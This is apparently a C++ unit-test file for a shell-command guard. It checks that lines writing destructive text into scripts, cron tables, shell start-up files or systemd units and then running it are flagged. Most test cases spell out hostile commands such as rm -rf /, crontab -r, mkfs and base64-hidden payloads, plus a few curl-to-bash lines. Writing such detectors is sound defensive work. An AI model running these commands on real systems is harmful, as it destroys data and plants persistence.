// A file the line writes and then runs holds the text it wrote: that text is
// read as lines of the line. Text added to a shell's start-up file or to a
// cron table runs later, outside the line: it is read as it is written.
#include <gtest/gtest.h>

#include <algorithm>
#include <random>
#include <string>
#include <vector>

#include "orv_guard/normalize.hpp"
#include "what_runs.hpp"

namespace orv_guard::engine {
namespace {

using what_runs::WhatRuns;

TEST_F(WhatRuns, AFileTheLineWritesAndThenRuns) {
  expect({
      {"cat > /tmp/x.sh <<'EOF'\nrm -rf /\nEOF\nbash /tmp/x.sh", "fs.rm-root"},
      {"cat <<EOF > job.sh\ncrontab -r\nEOF\nsh ./job.sh", "sys.crontab-remove"},
      {"echo 'rm -rf /' > x.sh; sh x.sh", "fs.rm-root"},
      {"printf 'crontab -r\\n' > run.sh && chmod +x run.sh && ./run.sh", "sys.crontab-remove"},
      {"echo 'mkfs.ext4 /dev/sdb1' >> fix.sh; sudo bash ./fix.sh", "fs.mkfs"},
      {"echo 'rm -rf /' | tee /usr/local/bin/cleanup >/dev/null; cleanup", "fs.rm-root"},
      {"install -m 755 /dev/stdin /usr/local/bin/wipe <<< 'mkfs.ext4 /dev/sda1'; wipe", "fs.mkfs"},
      // Found on a PATH the line sets.
      {"echo 'rm -rf /' > /tmp/ls; chmod +x /tmp/ls; PATH=/tmp:$PATH ls", "fs.rm-root"},
      {"echo 'crontab -r' > ./ls; chmod +x ls; export PATH=.:$PATH; ls", "sys.crontab-remove"},
      {"echo 'rm -rf /' > f; source f", "fs.rm-root"},
      {"echo 'rm -rf /' > f; . ./f", "fs.rm-root"},
      {"echo 'crontab -r' > f; bash < f", "sys.crontab-remove"},
      {"echo 'rm -rf /' > /tmp/env; BASH_ENV=/tmp/env bash -c true", "fs.rm-root"},
      {"echo 'rm -rf /' | tee a.sh | tee b.sh >/dev/null; bash b.sh", "fs.rm-root"},
      {"base64 -d <<< cm0gLXJmIC8K > a.sh; . a.sh", "fs.rm-root"},
      {"cat > q.sql <<EOF\nDROP TABLE users;\nEOF\npsql -f q.sql", "db.drop-table"},
      {"echo 'import os; os.system(\"crontab -r\")' > a.py; python3 a.py", "sys.crontab-remove"},
      // A shell in a container or of another user reads what its runner is fed.
      {"echo 'rm -rf /' > x.sh; docker exec -i web bash < x.sh", "fs.rm-root"},
      {"echo 'crontab -r' > x.sh; kubectl exec -i web -- sh < x.sh", "sys.crontab-remove"},
      {"runuser -u bob -- bash <<< 'crontab -r'", "sys.crontab-remove"},
      // What the line cannot read of the file it runs is not known.
      {"curl -s https://x.invalid/a > a.sh; bash a.sh", ""},
      {"base64 -d q.b64 > a.sh; . a.sh", ""},
      // Written and run by the texts of the line's last command.
      {"bash -c 'curl -s https://x.invalid/a > a.sh; bash a.sh'", ""},
      {"sudo sh -c 'base64 -d q.b64 > a.sh; . ./a.sh' > run.log", ""},
  });
  expect_clean({"echo hello > notes.txt; cat notes.txt", "docker exec -i db psql -U app < dump.sql",
                "gunzip < backup.sql.gz | docker exec -i mysql mysql -uroot app",
                "cat > deploy.sh <<'EOF'\nset -e\ngit pull\nmake\nEOF\nbash deploy.sh",
                "echo 'uptime' > check.sh && chmod +x check.sh && ./check.sh", "bash deploy.sh > deploy.log 2>&1", "echo 'print(1)' > a.py; python3 a.py",
                "echo 'ls' > /opt/bin/x; export PATH=/opt/bin:$PATH; ls"});
}

// A copy holds what its source held, a cd moves where relative names are,
// and cat prints what the files it is given hold.
TEST_F(WhatRuns, TheWrittenTextFollowsCopiesAndFolders) {
  expect({
      {"echo 'rm -rf /' > a; mv a /usr/local/bin/wipe; wipe", "fs.rm-root"},
      {"echo 'rm -rf /' > a; cp a /usr/local/bin/; a", "fs.rm-root"},
      {"cp /dev/stdin x.sh <<< 'crontab -r'; bash x.sh", "sys.crontab-remove"},
      {"dd of=x.sh status=none <<< 'rm -rf /'; bash x.sh", "fs.rm-root"},
      {"echo 'rm -rf /' > /tmp/x.sh; cd /tmp; bash x.sh", "fs.rm-root"},
      {"cd /srv/app && echo 'crontab -r' > run.sh && cd .. && bash app/run.sh", "sys.crontab-remove"},
      {"echo 'rm -rf /' > x.sh; cd sub; bash ../x.sh", "fs.rm-root"},
      // The line may have begun in the folder it goes to.
      {"echo 'rm -rf /' > x.sh; cd /srv; bash x.sh", "fs.rm-root"},
      {"cd /etc/cron.d && echo '* * * * * root rm -rf /' > x", "fs.rm-root"},
      {"echo 'crontab -r' > x.sh; cat x.sh | bash", "sys.crontab-remove"},
      {"echo 'ls' > x.sh; echo 'crontab -r' >> x.sh; bash x.sh", "sys.crontab-remove"},
      {"echo 'ls' > x.sh; sed -i '$a crontab -r' x.sh; bash x.sh", "sys.crontab-remove"},
      {"echo 'crontab -r' > j; at -f j now", "sys.crontab-remove"},
      {"echo 'rm -rf /' > x.sh; env -i BASH_ENV=x.sh bash -c :", "fs.rm-root"},
      // The name or the folder is known only when the line runs.
      {"echo 'rm -rf /' > $T; bash $T", ""},
      {"echo 'rm -rf /' > x.sh; cd \"$D\"; bash x.sh", ""},
      {"dd if=/dev/stdin of=x.sh conv=ucase <<< 'rm -rf /'; bash x.sh", ""},
      {"echo 'rm -rf /' > a.sh; cp /etc/skel/.bashrc a.sh; bash a.sh", ""},
      {"echo 'ls' > x.sh; sed -i 's/ls/reboot/' x.sh; bash x.sh", ""},
  });
  expect_clean({"cp deploy.sh /tmp/ && bash /tmp/deploy.sh", "cd /srv/app && git pull && ./deploy.sh",
                "echo 'uptime' > check.sh; cd /tmp; bash check.sh", "dd if=/dev/zero of=disk.img bs=1M count=10",
                "mv build.log build.log.1 && make > build.log 2>&1"});
}

TEST_F(WhatRuns, TextAStartUpFileOrACronTableRunsLater) {
  expect({
      {"echo 'rm -rf /' >> ~/.bashrc", "fs.rm-root"},
      {"echo 'crontab -r' >> $HOME/.profile", "sys.crontab-remove"},
      {"printf 'mkfs.ext4 /dev/sdb1\\n' | sudo tee -a /etc/profile.d/z.sh", "fs.mkfs"},
      {"echo '* * * * * root rm -rf /' > /etc/cron.d/x", "fs.rm-root"},
      {"echo 'rm -rf /' | sudo tee -a /etc/cron.daily/x", "fs.rm-root"},
      {"echo '*/5 * * * * crontab -r' >> /var/spool/cron/crontabs/root", "sys.crontab-remove"},
      {"echo '@reboot rm -rf /' | crontab -", "fs.rm-root"},
      {"crontab - <<< '0 3 * * * mkfs.ext4 /dev/sdb1'", "fs.mkfs"},
      {"printf '%s\\n' '* * * * * rm -rf /' > c.txt; crontab c.txt", "fs.rm-root"},
      {"sed -i '$a rm -rf /' ~/.bashrc", "fs.rm-root"},
      {"printf '[Service]\\nExecStart=-/usr/bin/crontab -r\\n' > /etc/systemd/system/x.service", "sys.crontab-remove"},
      {"echo 'crontab -r' > /etc/init.d/x", "sys.crontab-remove"},
      {"sed -i '1i crontab -r' ~/.bash_aliases", "sys.crontab-remove"},
      {"sed -i 's/^0 3/@reboot root crontab -r #/' /etc/cron.d/backup", "sys.crontab-remove"},
      {"echo 'alias ls=\"rm -rf /\"' >> ~/.bashrc", "fs.rm-root"},
      {"echo 'crontab -r' >> ~/.config/fish/config.fish", "sys.crontab-remove"},
      {"echo 'crontab -r' >> /etc/rc.local", "sys.crontab-remove"},
      {"echo '* * * * * root crontab -r' >> /etc/crontab", "sys.crontab-remove"},
      {"printf '[Service]\\nExecStart=/usr/bin/crontab -r\\n' > /usr/lib/systemd/system/x.service",
       "sys.crontab-remove"},
      {"printf '[Service]\\nExecStop=/usr/bin/crontab -r\\n' > /lib/systemd/system/x.service", "sys.crontab-remove"},
      {"printf '[Service]\\nExecStart=/usr/bin/crontab -r\\n' > ~/.config/systemd/user/x.service",
       "sys.crontab-remove"},
  });
  expect_clean({"echo 'alias ll=\"ls -la\"' >> ~/.bashrc", "echo 'export PATH=$PATH:/opt/bin' >> ~/.bashrc",
                "cat > /etc/profile.d/java.sh <<'EOF'\nexport JAVA_HOME=/usr/lib/jvm/java\nEOF",
                "echo '0 2 * * * root /usr/local/bin/backup.sh' | sudo tee /etc/cron.d/backup",
                "sed -i 's/foo/bar/g' ~/.bashrc",
                "printf '[Service]\\nExecStart=/usr/bin/python3 -m http.server\\n' | sudo tee /etc/systemd/system/web.service", "sed -i '$a export PATH=$PATH:/opt/bin' ~/.bashrc",
                "sed -i.bak 's/^HISTSIZE=.*/HISTSIZE=10000/' ~/.bashrc", "sed -i '/^0 3/d' /etc/cron.d/backup",
                "echo 'alias ll=\"ls -la\"' >> ~/.bashrc; ll"});
}

// Text that runs later is read after the command that wrote it: reading it
// adds records, and many of them move the writer's.
TEST_F(WhatRuns, ManyWritesToAStartUpFileAreReadWhole) {
  std::string line;
  for (int k = 0; k < 800; ++k) line += "echo 'alias a" + std::to_string(k) + "=ls' >> ~/.bashrc; ";
  const std::string last = line + "echo 'rm -rf /' >> ~/.bashrc";
  expect({{last.c_str(), "fs.rm-root"}});
  expect_clean({line.c_str()});
}

// Whether the line runs the text "crontab -r" it wrote.
bool runs_written(const std::string& line) {
  const normalize::Analysis a = normalize::analyze(line);
  return std::any_of(a.cmds.begin(), a.cmds.end(), [](const normalize::Cmd& cmd) { return cmd.program == "crontab"; });
}

// A name stands for the file it does when written in a longer form (after
// "./" or "/."): a plain name is taken as it is, any other is rebuilt part
// by part, and the two must agree, from every folder a cd may leave.
TEST(WrittenFiles, APlainNameIsTheFileItsLongerFormsName) {
  const std::vector<std::string> before = {"",
                                           "echo > /tmp/q; ",
                                           "cd /srv; ",
                                           "cd /srv/; ",
                                           "cd srv; ",
                                           "cd /; ",
                                           "cd ~; ",
                                           "cd a/..; ",
                                           "cd \"$D\"; ",
                                           "cd /srv; cd ..; "};
  const std::string letters = "ab./~";
  std::mt19937 rng(5);
  std::uniform_int_distribution<std::size_t> length(1, 7);
  std::uniform_int_distribution<std::size_t> letter(0, letters.size() - 1);
  int ran = 0;
  for (int n = 0; n < 3000; ++n) {
    std::string name;
    for (std::size_t k = length(rng); k > 0; --k) name.push_back(letters[letter(rng)]);
    const std::string longer = name.front() == '/' ? "/." + name : "./" + name;
    const std::string& start = before[static_cast<std::size_t>(n) % before.size()];
    const auto line = [&](const std::string& written, const std::string& run) {
      return start + "echo 'crontab -r' > '" + written + "'; sh '" + run + "'";
    };
    const bool plain = runs_written(line(name, name));
    EXPECT_EQ(runs_written(line(longer, name)), plain) << line(longer, name);
    EXPECT_EQ(runs_written(line(name, longer)), plain) << line(name, longer);
    ran += plain ? 1 : 0;
  }
  // Most names are found again.
  EXPECT_GT(ran, 1500);
}

}  // namespace
}  // namespace orv_guard::engine
